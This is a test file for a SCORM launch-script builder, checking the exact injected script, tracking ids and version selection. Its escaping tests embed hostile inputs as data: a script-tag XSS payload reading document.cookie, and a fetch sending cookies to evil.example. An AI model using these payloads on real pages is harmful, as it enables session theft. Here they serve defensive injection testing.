/*
 * Pins the script text and the launch ids that scormLaunch produces for a SCORM player. A golden
 * script is a fixed prefix per SCORM version followed by a CMI record as JSON, and many checks
 * compare it whole, so a change in key order or spacing fails here. Where only the data matters,
 * cacheOf parses the record back out and runInPage executes the script against stub classes. The
 * groups climb from createWindowApi through id extraction and combined launch records to lookups
 * on a store state, with some expected values built by the functions tested earlier. Only the last
 * group uses the shared Engine registry, which it empties and refills before each test.
 */
import Engine from '../../../engine/Engine';
import { MODALITY_LEARNING_CHANNEL, MODALITY_TANDIX } from '../constants';
import {
  createWindowApi,
  getContentItemScormData,
  getTrackingAndScormDataFromLearningChannelObject,
  getTrackingAndScormDataFromObject,
  getTrackingAndScormDataFromTandixObject,
  getTrackingData,
  getTrackingDataFromLearningChannelObject,
  getTrackingDataFromObject,
  getTrackingDataFromTandixObject,
} from '../scormLaunch';
import type { LearningObject, TandixActivity } from '../types';

// Written out by hand: what the player's page must receive, character by character.
const PREFIX_12 =
  'window.API = new APIClass1_2("", 1, 1, "", false);window.API.currentActivityId = 0;' +
  'window.API.ClientSideCache = ';
/**
 * The text ends in two blanks after the equals sign, where the SCORM 1.2 prefix ends in one. Both
 * are compared exactly, so the spacing must not be tidied.
 */
const PREFIX_2004 =
  'window.API_1484_11 = new APIClass2004("", 48, null, "", false);' +
  'window.API_1484_11.currentActivityId = 0;window.API_1484_11.ClientSideCache =  ';

/**
 * The login is spliced in without JSON escaping, so this builder only fits logins that need none.
 * SCORM 1.2 receives it as the student id alone, and the student name stays empty.
 */
const DEFAULT_12_OF = (login: string) =>
  '{"cmi._version":"1.0","cmi.core.student_id":"' +
  login +
  '","cmi.core.student_name":"","cmi.student_data.extra_parameters":"",' +
  '"cmi.core.lesson_location":"","cmi.core.lesson_status":"not attempted",' +
  '"cmi.core.credit":"credit","cmi.core.entry":"ab-initio","cmi.core.score.raw":"",' +
  '"cmi.core.score.min":"0","cmi.core.score.max":"100","cmi.core.total_time":"0000:00:00.00",' +
  '"cmi.core.exit":"","cmi.core.session_time":"0000:00:00.00","cmi.suspend_data":"",' +
  '"cmi.core.lesson_mode":"normal","cmi.student_preference.language":"en-GB",' +
  '"cmi.comments":"","cmi.comments_from_lms":"","cmi.launch_data":"",' +
  '"cmi.student_data.mastery_score":"","cmi.student_data.max_time_allowed":"",' +
  '"cmi.student_data.time_limit_action":""}';

/**
 * Unlike the SCORM 1.2 record, this one repeats the login as both learner id and learner name. An
 * empty login is valid here and leaves both keys as empty strings.
 */
const DEFAULT_2004_OF = (login: string) =>
  '{"cmi._version":"1.0","cmi.learner_id":"' +
  login +
  '","cmi.learner_name":"' +
  login +
  '","cmi.extra_parameters":"","cmi.location":"","cmi.completion_status":"not attempted",' +
  '"cmi.completion_threshold":"1","cmi.credit":"credit","cmi.entry":"ab-initio",' +
  '"cmi.total_time":"PT0H0M0S","cmi.max_time_allowed":"","cmi.exit":"",' +
  '"cmi.session_time":"PT0H0M0S","cmi.mode":"normal","cmi.suspend_data":"",' +
  '"cmi.launch_data":"","cmi.progress_measure":"","cmi.scaled_passing_score":"",' +
  '"cmi.time_limit_action":"continue,no message","cmi.success_status":"unknown",' +
  '"cmi.learner_preference.language":"en-GB","cmi.learner_preference.audio_level":"1",' +
  '"cmi.learner_preference.audio_captioning":"0","cmi.learner_preference.delivery_speed":"1",' +
  '"cmi.score.raw":"","cmi.score.min":"","cmi.score.max":"","cmi.score.scaled":"",' +
  '"cmi.objectives._count":"0","cmi.interactions._count":"0","adl.nav.request":"_none_",' +
  '"adl.nav.request_valid.continue":"unknown","adl.nav.request_valid.previous":"unknown",' +
  '"adl.nav.request_valid.choice":"unknown"}';

/**
 * Both golden scripts carry the login jane.doe, so a test comparing against them has to launch
 * with that same login.
 */
const FIRST_LAUNCH_12 = PREFIX_12 + DEFAULT_12_OF('jane.doe');
const FIRST_LAUNCH_2004 = PREFIX_2004 + DEFAULT_2004_OF('jane.doe');

/** The CMI object the script hands to the API, read back from the script's last statement. */
function cacheOf(windowApi: string): Record<string, unknown> {
  // The marker stops before the blanks, so it fits both prefixes, and JSON.parse skips the leading
  // whitespace. The slice runs to the end of the script, so parsing throws if anything but
  // whitespace follows the record. The first match is the one in the prefix, even if the data
  // repeats the marker.
  const marker = 'ClientSideCache =';
  return JSON.parse(windowApi.slice(windowApi.indexOf(marker) + marker.length)) as Record<
    string,
    unknown
  >;
}

/** What a page that defines both API classes ends with after running the script. */
function runInPage(windowApi: string): Record<string, { ClientSideCache?: unknown }> {
  // This plain object is passed in under the name window, so the script's assignments land on it
  // and not on the global object of the test run.
  const window: Record<string, { ClientSideCache?: unknown }> = {};
  // The class ignores its constructor arguments and accepts the properties that the script sets,
  // which is all that is needed to read ClientSideCache afterwards.
  class ApiStub {}
  // The script runs as the player's page runs it; the stubs stand in for its run-time classes.
  // eslint-disable-next-line no-new-func
  new Function('window', 'APIClass1_2', 'APIClass2004', windowApi)(window, ApiStub, ApiStub);
  return window;
}

describe('the window API', () => {
  it.each([
    ['SCORM 1.2', 'scorm12', FIRST_LAUNCH_12],
    ['SCORM 2004', 'scorm2004', FIRST_LAUNCH_2004],
  ])('of a first launch of %s is the default record with the login', (_, version, golden) => {
    expect(createWindowApi('jane.doe', undefined, version)).toEqual({ windowApi: golden, version });
    // An empty state object has neither a version nor tracking data, so it must give the same
    // script as no state at all.
    expect(createWindowApi('jane.doe', {}, version)).toEqual({ windowApi: golden, version });
  });

  it('of a first launch without any version is the SCORM 2004 one', () => {
    expect(createWindowApi('jane.doe')).toEqual({
      windowApi: FIRST_LAUNCH_2004,
      version: 'scorm2004',
    });
    // A null state and an empty version count as missing, just like omitted arguments.
    expect(createWindowApi('jane.doe', null, '')).toEqual({
      windowApi: FIRST_LAUNCH_2004,
      version: 'scorm2004',
    });
  });

  it('resumes a stored session with its CMI data after the two blanks', () => {
    // The text is already compact JSON and holds a learner id, so parsing and printing it again
    // gives the same characters and nothing is added. That is why the expected script can be the
    // prefix plus this very string.
    const raw =
      '{"cmi.learner_id":"jane.doe","cmi.location":"page-3","cmi.suspend_data":"a=1;b=2",' +
      '"cmi.score.raw":"80"}';
    expect(createWindowApi('jane.doe', { version: 'scorm2004', raw_tracking_data: raw })).toEqual({
      windowApi: PREFIX_2004 + raw,
      version: 'scorm2004',
    });
    // The same record under SCORM 1.2 changes only the prefix: its keys are neither translated nor
    // dropped, although they are SCORM 2004 names.
    expect(
      createWindowApi('jane.doe', { version: 'scorm12', raw_tracking_data: raw }).windowApi,
    ).toBe(PREFIX_12 + raw);
  });

  // Valid JSON is not enough; the top level has to be a plain object. The array and the doubly
  // encoded string both contain a usable record, yet neither is unwrapped and the default record
  // is launched.
  it.each([
    ['no data', undefined],
    ['null', null],
    ['an empty text', ''],
    ['text that is not JSON', '{"cmi.location": "p'],
    ['a JSON array', '[{"cmi.location":"p"}]'],
    ['a JSON string', '"{\\"cmi.location\\":\\"p\\"}"'],
    ['a JSON number', '42'],
    ['JSON null', 'null'],
  ])('launches a stored state holding %s with the default of its version', (_, raw) => {
    // The version still comes from the stored state when its data is unusable, since none is
    // passed as an argument here.
    expect(createWindowApi('jane.doe', { version: 'scorm12', raw_tracking_data: raw })).toEqual({
      windowApi: FIRST_LAUNCH_12,
      version: 'scorm12',
    });
  });

  it('keeps hostile stored data inside one JSON object of the script', () => {
    // Each odd value tests a different step: a closing script tag would end an inline script in
    // HTML, U+2028 and U+2029 are line terminators in JavaScript, and the dollar patterns have a
    // meaning in String.replace. The learner id is present so that nothing is added and the record
    // can be compared whole.
    const stored = {
      'cmi.learner_id': 'jane.doe',
      'cmi.suspend_data': '</script><script>alert(document.cookie)</script>',
      'cmi.location': 'line\u2028separator\u2029paragraph',
      'cmi.comments': "$& $' $` $$ $1",
      'cmi.interactions.0.id': 'q<1>',
    };
    const { windowApi } = createWindowApi('jane.doe', {
      version: 'scorm2004',
      raw_tracking_data: JSON.stringify(stored),
    });

    expect(windowApi.startsWith(PREFIX_2004)).toBe(true);
    // The less-than sign and the two separators appear only as unicode escapes. The greater-than
    // sign is left as it is, as the next expectation shows.
    expect(windowApi).not.toMatch(/[<\u2028\u2029]/);
    expect(windowApi).toContain('\\u003c/script>\\u003cscript>');
    expect(windowApi).toContain('line\\u2028separator\\u2029paragraph');
    // If the record were inserted as a replacement string, the double dollar would shrink to one
    // and the dollar-ampersand would become the matched text.
    expect(windowApi).toContain(`"cmi.comments":"$& $' $\` $$ $1"`);
    // The escaping has to be invisible to readers: parsing the record as JSON and running the
    // script as JavaScript must both return the stored values unchanged.
    expect(cacheOf(windowApi)).toEqual(stored);
    expect(runInPage(windowApi).API_1484_11.ClientSideCache).toEqual(stored);
  });

  it('re-serialises stored data, so nothing but the object reaches the script', () => {
    // The leading object would parse alone, but the text after it makes the whole string invalid
    // JSON. The result is the full default record, not the part that could be read.
    const raw = '{"cmi.location":"p1"}; fetch("https://evil.example/" + document.cookie)';
    expect(createWindowApi('jane.doe', { version: 'scorm12', raw_tracking_data: raw })).toEqual({
      windowApi: FIRST_LAUNCH_12,
      version: 'scorm12',
    });
    // Blanks and the line break disappear because the object is printed anew. The result holds
    // just the two stored keys, so a resumed record is not topped up with the defaults.
    const spaced = '{ "cmi.location" : "p1" ,\n "cmi.exit": "suspend" }';
    expect(
      createWindowApi('jane.doe', { version: 'scorm12', raw_tracking_data: spaced }).windowApi,
    ).toBe(`${PREFIX_12}{"cmi.location":"p1","cmi.exit":"suspend"}`);
  });

  it.each([
    ['scorm12', 'cmi.core.student_id', 'API'],
    ['scorm2004', 'cmi.learner_name', 'API_1484_11'],
  ])('keeps a hostile login inside its string (%s)', (version, key, api) => {
    // The quote and backslash need JSON escaping, the tags need the unicode escape, and the dollar
    // patterns must survive insertion. The golden builders cannot express this login, so the
    // checks below read the record back.
    const login = 'o"brien\\x</script><b>$&$\'$$';
    const { windowApi } = createWindowApi(login, undefined, version);

    // Neither the prefixes nor the default records contain this character, so finding one could
    // only mean that the login was written unescaped.
    expect(windowApi).not.toContain('<');
    expect(cacheOf(windowApi)[key]).toBe(login);
    expect((runInPage(windowApi)[api].ClientSideCache as Record<string, unknown>)[key]).toBe(login);
  });

  it.each<[string, string, string | undefined, string, unknown]>([
    ['a SCORM 2004 record that has none', 'scorm2004', undefined, 'jane.doe', 'jane.doe'],
    ['a SCORM 2004 record that left it empty', 'scorm2004', '', 'jane.doe', 'jane.doe'],
    ['a SCORM 2004 record that holds one', 'scorm2004', 'u-77', 'jane.doe', 'u-77'],
    ['a SCORM 2004 record, without a login', 'scorm2004', '', '', ''],
    ['a SCORM 1.2 record', 'scorm12', undefined, 'jane.doe', undefined],
  ])('gives the login as the learner id to %s', (_, version, learnerId, login, expected) => {
    // JSON.stringify drops a key whose value is undefined, so the undefined rows store a record
    // without a learner id, while the empty string rows store the key with an empty value. Both
    // must be filled from the login under SCORM 2004.
    const raw = JSON.stringify({ 'cmi.learner_id': learnerId, 'cmi.location': 'p2' });
    const cache = cacheOf(createWindowApi(login, { version, raw_tracking_data: raw }).windowApi);
    // For the SCORM 1.2 row the expected undefined means that the key was not added, since that
    // version keeps the login under another name.
    expect(cache['cmi.learner_id']).toBe(expected);
    expect(cache['cmi.location']).toBe('p2');
  });

  describe('with the mastery score of the launched SCORM 1.2 item', () => {
    const masteryOf = (windowApi: string) => cacheOf(windowApi)['cmi.student_data.mastery_score'];
    const stored12 = (masteryScore: string) => ({
      version: 'scorm12',
      raw_tracking_data: JSON.stringify({ 'cmi.student_data.mastery_score': masteryScore }),
    });
    const ITEM = { ids: [], scaledPassingScore: null, masteryScore: '60' };
    // The mastery score is left out here instead of being null, so this also covers objectives
    // that lack the field.
    const NONE = { ids: [], scaledPassingScore: null };

    // The item wins whenever it has a score: stored 90 with item 60 gives 60. Without one the
    // stored 90 stays, and a first launch keeps the empty string of the default record.
    it.each<[string, ReturnType<typeof stored12> | null, typeof ITEM | typeof NONE, string]>([
      ['a first launch holds it', null, ITEM, '60'],
      ['it holds over what a stored record carries', stored12('90'), ITEM, '60'],
      ['a stored record keeps its own where the item has none', stored12('90'), NONE, '90'],
      ['a first launch of an item without one holds none', null, NONE, ''],
    ])('%s', (_, stored, objectives, expected) => {
      expect(masteryOf(createWindowApi('jane.doe', stored, 'scorm12', objectives).windowApi)).toBe(
        expected,
      );
    });

    it('is not put into a SCORM 2004 record', () => {
      const cache = cacheOf(createWindowApi('jane.doe', null, 'scorm2004', ITEM).windowApi);
      // Any key containing the word would show up here, so the check does not depend on the name
      // under which the score might be written.
      expect(Object.keys(cache).filter(key => key.includes('mastery'))).toEqual([]);
    });
  });

  describe('with the objectives of the launched item', () => {
    const OBJECTIVES = { ids: ['obj-pre', 'obj-q1'], scaledPassingScore: '0.8' };
    // The prefix ends in a dot and so also lets the _count key through. Leaving the other keys out
    // keeps the expected records short while still catching an unexpected objective entry.
    const objectivesOf = (cache: Record<string, unknown>) =>
      Object.fromEntries(
        Object.entries(cache).filter(
          ([key]) => key.startsWith('cmi.objectives.') || key === 'cmi.scaled_passing_score',
        ),
      );

    // In the second row obj-q1 sits at 0 and obj-extra at 1, so only obj-pre is missing; it goes
    // to index 2 and the count rises from 2 to 3. Existing entries must not move, because their
    // status is stored under the same index. In the third row nothing is missing, so no count is
    // written where the stored record had none.
    it.each<[string, Record<string, string> | undefined, Record<string, string>]>([
      [
        'a first launch holds them, primary first, and the passing score',
        undefined,
        {
          'cmi.scaled_passing_score': '0.8',
          'cmi.objectives._count': '2',
          'cmi.objectives.0.id': 'obj-pre',
          'cmi.objectives.1.id': 'obj-q1',
        },
      ],
      [
        'a resumed attempt keeps its own where they are and gets the others after them',
        {
          'cmi.scaled_passing_score': '',
          'cmi.objectives._count': '2',
          'cmi.objectives.0.id': 'obj-q1',
          'cmi.objectives.0.success_status': 'passed',
          'cmi.objectives.1.id': 'obj-extra',
        },
        {
          'cmi.scaled_passing_score': '0.8',
          'cmi.objectives._count': '3',
          'cmi.objectives.0.id': 'obj-q1',
          'cmi.objectives.0.success_status': 'passed',
          'cmi.objectives.1.id': 'obj-extra',
          'cmi.objectives.2.id': 'obj-pre',
        },
      ],
      [
        'a resumed attempt holding them all is left as it is',
        {
          'cmi.objectives.0.id': 'obj-pre',
          'cmi.objectives.1.id': 'obj-q1',
          'cmi.objectives.1.score.scaled': '0.5',
        },
        {
          'cmi.scaled_passing_score': '0.8',
          'cmi.objectives.0.id': 'obj-pre',
          'cmi.objectives.1.id': 'obj-q1',
          'cmi.objectives.1.score.scaled': '0.5',
        },
      ],
    ])('%s', (_, stored, expected) => {
      // An undefined record becomes a null state, which takes the first launch path and starts
      // from the default record with its count of 0.
      const state =
        stored === undefined
          ? null
          : { version: 'scorm2004', raw_tracking_data: JSON.stringify(stored) };
      const { windowApi } = createWindowApi('jane.doe', state, 'scorm2004', OBJECTIVES);
      expect(objectivesOf(cacheOf(windowApi))).toEqual(expected);
    });

    it('keeps a stored passing score where the item sets none, and seeds no SCORM 1.2 record', () => {
      const raw = '{"cmi.scaled_passing_score":"0.6"}';
      const stored = { version: 'scorm2004', raw_tracking_data: raw };
      const withoutScore = { ids: [], scaledPassingScore: null };
      // The full comparison shows that an item with no ids and no score adds no objective keys and
      // does not blank the stored 0.6. The learner id is the sole addition. The version comes from
      // the stored state, as null is passed for it.
      expect(cacheOf(createWindowApi('jane.doe', stored, null, withoutScore).windowApi)).toEqual({
        'cmi.scaled_passing_score': '0.6',
        'cmi.learner_id': 'jane.doe',
      });
      // These objectives carry ids and a passing score but no mastery score, so the SCORM 1.2
      // script must equal the plain default character for character.
      expect(createWindowApi('jane.doe', null, 'scorm12', OBJECTIVES).windowApi).toBe(
        FIRST_LAUNCH_12,
      );
    });
  });

  // None of these states holds tracking data, so the default record of the chosen version is
  // launched and the script itself shows which version won.
  it.each([
    ['the stored version over the given one', { version: 'scorm12' }, 'scorm2004', 'scorm12'],
    ['the given version when the stored state has none', { version: '' }, 'scorm12', 'scorm12'],
    ['SCORM 2004 when neither has one', { version: null }, undefined, 'scorm2004'],
  ])('takes %s', (_, stored, given, expected) => {
    const { windowApi, version } = createWindowApi('jane.doe', stored, given);
    expect(version).toBe(expected);
    expect(windowApi).toBe(expected === 'scorm12' ? FIRST_LAUNCH_12 : FIRST_LAUNCH_2004);
  });

  // An unknown stored version is not replaced by a valid given one. The name constructor is
  // inherited by plain objects, so a table lookup that accepted inherited properties would wrongly
  // find an entry for it.
  it.each([
    ['a stored', { version: 'aicc', raw_tracking_data: '{"a":"1"}' }, 'scorm12', 'aicc'],
    ['a given', undefined, 'scorm3', 'scorm3'],
    ['an inherited', undefined, 'constructor', 'constructor'],
  ])('gives no script for %s unknown version', (_, stored, given, expected) => {
    expect(createWindowApi('jane.doe', stored, given)).toEqual({
      windowApi: '',
      version: expected,
    });
  });
});

const LEARNING_OBJECT: LearningObject = {
  id: 11,
  title: 'Safety basics',
  runtime: 'scorm',
  progression: '42',
  registrationGuid: 'reg-11',
  trackingId: 'trk-11',
};

/**
 * The given content is spread last and can override the defaults. The path item is the number 7001
 * here, while the launch ids are expected to hold it as the text 7001.
 */
const activity = (content: Record<string, unknown>, id: number | string = 31): TandixActivity => ({
  id,
  title: 'Step one',
  contents: [{ lo_id: 900, path_item: 7001, app_runtime: 'scorm', ...content }],
});

/**
 * The tracked item id 5005 differs from the path item 7001, so a test can tell which one was used.
 * The fractional progression exercises the cut to a whole number.
 */
const ACTIVITY = activity({
  scorm_version: 'scorm12',
  tracking: { itemId: 5005, registrationGuid: 'reg-31', id: 'trk-31', progression: 42.7 },
});

/**
 * Missing ids are null, but a missing progression is 0, so callers can always treat it as a
 * number.
 */
const NOTHING = {
  pathItemId: null,
  itemId: null,
  registrationGuid: null,
  trackingId: null,
  progression: 0,
};

describe('the launch ids', () => {
  it('of a learning object are its own', () => {
    // One id serves as both path item and item, and it stays a number. The progression arrives as
    // the text 42 and leaves as a number.
    expect(getTrackingDataFromLearningChannelObject(LEARNING_OBJECT)).toEqual({
      pathItemId: 11,
      itemId: 11,
      registrationGuid: 'reg-11',
      trackingId: 'trk-11',
      progression: 42,
    });
  });

  it('of a guided activity come from its first content and its tracking', () => {
    expect(getTrackingDataFromTandixObject(ACTIVITY)).toEqual({
      pathItemId: '7001',
      itemId: 5005,
      registrationGuid: 'reg-31',
      trackingId: 'trk-31',
      progression: 42,
    });
  });

  it('of a guided activity without a tracked item id report under its path item', () => {
    // With no item id in the tracking, the path item takes its place, so both hold the text 7001.
    // The numeric tracking id 77 is turned into text as well.
    expect(getTrackingDataFromTandixObject(activity({ tracking: { id: 77 } }))).toEqual({
      ...NOTHING,
      pathItemId: '7001',
      itemId: '7001',
      trackingId: '77',
    });
    expect(getTrackingDataFromTandixObject(activity({}))).toMatchObject({
      itemId: '7001',
      trackingId: null,
    });
  });

  // Fractions are cut, not rounded: 42.7 gives 42 as number and as text. Text without a number
  // gives 0, never NaN.
  it.each([
    ['42', 42],
    [42.7, 42],
    ['42.7', 42],
    [0, 0],
    [undefined, 0],
    [null, 0],
    ['', 0],
    ['done', 0],
  ])('read progression %j as %j', (progression, expected) => {
    // The instance may send null where the record says number or text.
    const learningObject = { id: 1, progression } as LearningObject;
    expect(getTrackingDataFromLearningChannelObject(learningObject).progression).toBe(expected);
    expect(
      getTrackingDataFromTandixObject(activity({ tracking: { progression } })).progression,
    ).toBe(expected);
  });

  it.each([
    ['absent', undefined],
    ['null', null],
    ['empty', {}],
  ])('of a record %s are null', (_, record) => {
    // The casts let null and incomplete records past the type checker, so the functions are tested
    // on input that their types rule out.
    expect(getTrackingDataFromLearningChannelObject(record as LearningObject)).toEqual(NOTHING);
    expect(getTrackingDataFromTandixObject(record as TandixActivity)).toEqual(NOTHING);
  });

  it('of an activity with nothing to download are null', () => {
    // The activity has an id of its own, but it is not used in place of the missing content.
    expect(getTrackingDataFromTandixObject({ id: 1, contents: [] })).toEqual(NOTHING);
  });
});

describe('the SCORM launch record', () => {
  it('of a learning object without a SCORM state is a first launch of the package version', () => {
    // toEqual on the spread ids plus two fields fixes the whole shape: a launch record is the
    // tracking data with version and windowApi added.
    expect(getTrackingAndScormDataFromLearningChannelObject('jane.doe', LEARNING_OBJECT)).toEqual({
      ...getTrackingDataFromLearningChannelObject(LEARNING_OBJECT),
      version: 'scorm2004',
      windowApi: FIRST_LAUNCH_2004,
    });
    expect(
      getTrackingAndScormDataFromLearningChannelObject('jane.doe', LEARNING_OBJECT, 'scorm12'),
    ).toMatchObject({ version: 'scorm12', windowApi: FIRST_LAUNCH_12 });
  });

  it('of a learning object takes the version of its SCORM state over the package one', () => {
    const raw = '{"cmi.core.lesson_status":"incomplete"}';
    const stored = {
      ...LEARNING_OBJECT,
      scormData: { version: 'scorm12', raw_tracking_data: raw },
    };
    expect(
      getTrackingAndScormDataFromLearningChannelObject('jane.doe', stored, 'scorm2004'),
    ).toMatchObject({ version: 'scorm12', windowApi: PREFIX_12 + raw });
  });

  it('of a learning object whose stored state lost its version uses the package version', () => {
    // A session played offline stores its CMI data with no version beside it.
    const raw = '{"cmi.core.lesson_status":"incomplete"}';
    // Only the version is missing, so the stored record is still resumed. The package version just
    // decides which prefix goes before it.
    const stored = { ...LEARNING_OBJECT, scormData: { raw_tracking_data: raw } };
    expect(
      getTrackingAndScormDataFromLearningChannelObject('jane.doe', stored, 'scorm12'),
    ).toMatchObject({ version: 'scorm12', windowApi: PREFIX_12 + raw });
  });

  it('of a guided activity without tracking is a first launch of the path version', () => {
    expect(
      getTrackingAndScormDataFromTandixObject('jane.doe', activity({ scorm_version: 'scorm12' })),
    ).toMatchObject({ pathItemId: '7001', version: 'scorm12', windowApi: FIRST_LAUNCH_12 });
  });

  it('of a guided activity resumes its stored session', () => {
    const raw = '{"cmi.learner_id":"jane.doe","cmi.location":"slide-9"}';
    const tracked = activity({
      scorm_version: 'scorm2004',
      tracking: { itemId: 5005, scormData: { version: 'scorm2004', raw_tracking_data: raw } },
    });
    // The package version scorm12 is passed on purpose to disagree; the record's own version must
    // win. The stored text already has a learner id, so it follows the prefix unchanged.
    expect(getTrackingAndScormDataFromTandixObject('jane.doe', tracked, 'scorm12')).toEqual({
      pathItemId: '7001',
      itemId: 5005,
      registrationGuid: null,
      trackingId: null,
      progression: 0,
      version: 'scorm2004',
      windowApi: PREFIX_2004 + raw,
    });
  });

  // The package version is used only when neither the path nor the stored state gives one, and an
  // empty path version counts as none. SCORM 2004 is the last resort.
  it.each([
    ['the path version', { scorm_version: 'scorm12' }, 'scorm2004', 'scorm12'],
    [
      'the stored state version',
      { tracking: { scormData: { version: 'scorm12' } } },
      'scorm2004',
      'scorm12',
    ],
    ['the package version when the record gives none', { scorm_version: '' }, 'scorm12', 'scorm12'],
    ['SCORM 2004 when nothing gives one', {}, undefined, 'scorm2004'],
  ])('of a guided activity takes %s', (_, content, packageVersion, expected) => {
    expect(
      getTrackingAndScormDataFromTandixObject('jane.doe', activity(content), packageVersion)
        .version,
    ).toBe(expected);
  });

  it('of nothing is the SCORM 2004 first launch', () => {
    const expected = { ...NOTHING, version: 'scorm2004', windowApi: FIRST_LAUNCH_2004 };
    expect(getTrackingAndScormDataFromLearningChannelObject('jane.doe')).toEqual(expected);
    expect(getTrackingAndScormDataFromTandixObject('jane.doe', null)).toEqual(expected);
  });
});

describe('the launch records of the store', () => {
  // Kept as a number, while the byId keys are text. The tests pass ids and step ids in both forms,
  // and the lookups must accept either.
  const SECTION = 5;
  const state = {
    auth: { login: 'jane.doe' },
    download: {
      toDownload: { byId: { '11': LEARNING_OBJECT }, allIds: ['11'] },
      tandixToDownload: {
        byId: { [String(SECTION)]: { id: SECTION, activities: [activity({}, 30), ACTIVITY] } },
        allIds: [String(SECTION)],
      },
    },
  };

  beforeEach(() => {
    // Clearing comes first, since it would also drop the selector registered below. Registering
    // again before each test matters because the last test empties the registry halfway through.
    Engine.clear();
    // The sign-in feature's selector, read on the state the download selector was given.
    Engine.registerSelector(
      'downloadFeature.getLogin',
      (given: { auth?: { login?: string | null } }) => given.auth?.login ?? null,
    );
  });

  afterAll(() => Engine.clear());

  it('find the item of the open form by modality', () => {
    expect(getTrackingData(state, '11', MODALITY_LEARNING_CHANNEL)).toEqual(
      getTrackingDataFromLearningChannelObject(LEARNING_OBJECT),
    );
    // Activity 31 is the second one of its step, after activity 30, so it has to be found by id
    // and not by position.
    expect(getTrackingData(state, 31, MODALITY_TANDIX, String(SECTION))).toEqual(
      getTrackingDataFromTandixObject(ACTIVITY),
    );
    // A modality that is not recognised is looked up among the learning objects, so no step id is
    // needed.
    expect(getContentItemScormData(state, 11, 'any other modality')).toMatchObject({
      pathItemId: 11,
      version: 'scorm2004',
      windowApi: FIRST_LAUNCH_2004,
    });
    expect(getContentItemScormData(state, '31', MODALITY_TANDIX, SECTION)).toMatchObject({
      pathItemId: '7001',
      itemId: 5005,
      version: 'scorm12',
      windowApi: FIRST_LAUNCH_12,
    });
  });

  it('pass the package version and the objectives on to the launch record', () => {
    expect(
      getContentItemScormData(state, 11, MODALITY_LEARNING_CHANNEL, null, 'scorm12'),
    ).toMatchObject({ version: 'scorm12', windowApi: FIRST_LAUNCH_12 });
    const objectives = { ids: ['obj-1'], scaledPassingScore: '0.5' };
    const seeded = {
      'cmi.scaled_passing_score': '0.5',
      'cmi.objectives.0.id': 'obj-1',
    };
    expect(
      cacheOf(
        getContentItemScormData(state, 11, MODALITY_LEARNING_CHANNEL, null, null, objectives)
          .windowApi,
      ),
    ).toMatchObject(seeded);
    // Neither the activity nor the call names a version, so this launches as SCORM 2004, the
    // version whose records receive objectives.
    expect(
      cacheOf(
        getTrackingAndScormDataFromObject(state, MODALITY_TANDIX, activity({}), null, objectives)
          .windowApi,
      ),
    ).toMatchObject(seeded);
  });

  // Activity 31 does exist, but under step 5. Asking for it under step 6 or without a step must
  // not search the other steps.
  it.each([
    ['an unknown learning object', 99, MODALITY_LEARNING_CHANNEL, null],
    ['an activity of another step', 31, MODALITY_TANDIX, 6],
    ['an activity without its step', 31, MODALITY_TANDIX, null],
  ])('build %s from nothing', (_, id, modality, sectionId) => {
    expect(getTrackingData(state, id, modality, sectionId)).toEqual(NOTHING);
    // A failed lookup still gives a playable first launch, and the login in it comes from the
    // state, not from the missing item.
    expect(getContentItemScormData(state, id, modality, sectionId)).toEqual({
      ...NOTHING,
      version: 'scorm2004',
      windowApi: FIRST_LAUNCH_2004,
    });
  });

  it('build the records of the downloads list by their modality', () => {
    // The extra fields imitate an entry of the downloads list. The expected values are built from
    // the plain activity, so these fields must not affect the result.
    const downloaded = { ...ACTIVITY, resourceId: '31', sectionId: '5', contentPath: '7001' };
    expect(getTrackingDataFromObject(state, MODALITY_TANDIX, downloaded)).toEqual(
      getTrackingDataFromTandixObject(ACTIVITY),
    );
    // The login is not passed here; it is read from the state through the registered selector and
    // has to match the one given explicitly on the expected side.
    expect(getTrackingAndScormDataFromObject(state, MODALITY_TANDIX, downloaded)).toEqual(
      getTrackingAndScormDataFromTandixObject('jane.doe', ACTIVITY),
    );
    expect(
      getTrackingAndScormDataFromObject(
        state,
        MODALITY_LEARNING_CHANNEL,
        LEARNING_OBJECT,
        'scorm12',
      ),
    ).toEqual(
      getTrackingAndScormDataFromLearningChannelObject('jane.doe', LEARNING_OBJECT, 'scorm12'),
    );
  });

  it('launch with an empty login when the learner has none or it cannot be read', () => {
    const signedOut = { ...state, auth: { login: null } };
    expect(
      cacheOf(getContentItemScormData(signedOut, 11, MODALITY_LEARNING_CHANNEL).windowApi),
    ).toMatchObject({ 'cmi.learner_name': '' });
    // This removes the login selector altogether, which differs from a selector returning null.
    // The launch must still succeed, with an empty learner id and name and the rest of the default
    // record intact.
    Engine.clear();
    expect(getContentItemScormData(state, 11, MODALITY_LEARNING_CHANNEL).windowApi).toBe(
      PREFIX_2004 + DEFAULT_2004_OF(''),
    );
  });
});
